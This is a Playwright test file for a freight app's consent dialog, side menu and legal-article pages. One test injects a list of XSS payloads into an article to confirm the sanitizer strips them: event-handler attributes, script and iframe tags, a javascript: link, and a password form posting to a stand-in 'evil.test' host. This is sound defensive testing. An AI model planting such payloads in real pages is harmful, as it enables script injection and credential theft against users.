import type { Browser } from 'playwright-core';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { baseUrl, launchBrowser, logIn, newPhonePage, openHome, pageErrors } from './support/browser';

const CONSENT_TITLE = '欢迎使用沐禾驿达';

async function article(identify: string): Promise<string> {
  const res = await fetch(`${baseUrl()}/user/article`, { method: 'POST', body: new URLSearchParams({ identify }) });
  return String(((await res.json()) as { data: { content?: unknown } }).data.content ?? '');
}

async function publish(identify: string, content: string): Promise<void> {
  const res = await fetch(`${baseUrl()}/sandbox/article`, { method: 'POST', body: new URLSearchParams({ identify, content }) });
  expect(res.status).toBe(200);
}

/** Markup an attacker might slip into an article; each piece would set `window.__hit` if it ran. */
const HOSTILE = [
  '<img src="x" onerror="window.__hit = \'img\'">',
  '<script>window.__hit = "script"</script>',
  '<a id="evil" href="javascript:window.__hit=\'link\'">点击领取优惠</a>',
  '<iframe srcdoc="<script>parent.__hit = 1</script>"></iframe>',
  '<svg><animate onbegin="window.__hit = \'svg\'" attributeName="x" dur="1s"/></svg>',
  '<form action="https://evil.test/steal"><input name="pwd" type="password"><button>确认</button></form>',
  '<p style="position:fixed;inset:0;background:#fff">遮盖</p>',
];

describe('first-run consent, side menu and legal texts', () => {
  let browser: Browser;
  beforeAll(async () => {
    browser = await launchBrowser();
  });
  afterAll(async () => {
    await browser?.close();
  });

  it('asks a first-time user about 3 s after start, and never again once agreed', async () => {
    const page = await newPhonePage(browser, { firstRun: true });
    const errors = pageErrors(page);
    await page.goto(baseUrl());
    const loaded = Date.now();
    await page.locator('.main-car-card').first().waitFor();
    await page.getByRole('heading', { name: CONSENT_TITLE }).waitFor({ timeout: 10_000 });
    expect(Date.now() - loaded).toBeGreaterThan(2000);

    const tick = page.getByRole('checkbox');
    expect(await tick.getAttribute('aria-checked')).toBe('true');
    await tick.click();
    expect(await tick.getAttribute('aria-checked')).toBe('false');
    await page.getByRole('button', { name: '同意并授权' }).click();
    await page.getByRole('heading', { name: CONSENT_TITLE }).waitFor({ state: 'detached' });
    expect(await page.evaluate(() => localStorage.getItem('CapacitorStorage.isAuth'))).toBe('1');

    await page.reload();
    await page.locator('.main-car-card').first().waitFor();
    await page.waitForTimeout(4000);
    expect(await page.getByRole('heading', { name: CONSENT_TITLE }).count()).toBe(0);
    expect(errors).toEqual([]);
    await page.context().close();
  });

  it('shows the logged-in customer in the side menu opened from the home user icon', async () => {
    const phone = '13700000001';
    const page = await newPhonePage(browser);
    await openHome(page);
    await logIn(page, phone);

    await page.getByRole('button', { name: '个人中心' }).click();
    const menu = page.getByRole('navigation', { name: '个人菜单' });
    await menu.locator('.slider-phone', { hasText: phone }).waitFor();
    expect(await menu.locator('.slider-nickname').textContent()).toBe('未设置');
    for (const entry of ['优惠券', '我的订单', '我的钱包', '专属司机', '意向司机', '分享', '收费标准', '客服', '设置']) {
      expect(await menu.getByRole('button', { name: entry, exact: true }).count()).toBe(1);
    }
    await page.context().close();
  });

  it('renders a hostile article as text and formatting only', async () => {
    const original = await article('agreement_user');
    await publish('agreement_user', `<h2>第一条 服务内容</h2><ul><li>同城货运</li></ul>${HOSTILE.join('')}<p><strong>结束</strong></p>`);
    const page = await newPhonePage(browser, { firstRun: true });
    try {
      await page.goto(baseUrl());
      await page.getByRole('heading', { name: CONSENT_TITLE }).waitFor({ timeout: 10_000 });
      await page.getByText('《沐禾驿达使用协议》').click();
      await page.locator('.screen-header-title', { hasText: '用户协议' }).waitFor();
      const body = page.locator('.article-body');
      await body.locator('h2', { hasText: '第一条 服务内容' }).waitFor();
      expect(await body.locator('li').textContent()).toBe('同城货运');
      expect(await body.locator('strong').textContent()).toBe('结束');
      await page.locator('#evil').click();
      await page.waitForTimeout(1500);

      expect(await page.evaluate(() => (window as unknown as { __hit?: unknown }).__hit ?? null)).toBeNull();
      const leftovers = await body.evaluate((el) => ({
        tags: [...el.querySelectorAll('script, iframe, form, input, button, style')].map((n) => n.tagName),
        handlers: [...el.querySelectorAll('*')].flatMap((n) => [...n.attributes].filter((a) => a.name.startsWith('on')).map((a) => a.name)),
        scripted: [...el.querySelectorAll('[href], [src]')].filter((n) => /^\s*javascript:/i.test(n.getAttribute('href') ?? n.getAttribute('src') ?? '')).length,
        styled: el.querySelectorAll('[style]').length,
      }));
      expect(leftovers).toEqual({ tags: [], handlers: [], scripted: 0, styled: 0 });

      await page.getByRole('button', { name: '返回' }).click();
      await page.getByRole('heading', { name: CONSENT_TITLE }).waitFor();
    } finally {
      await publish('agreement_user', original);
      await page.context().close();
    }
  });
});
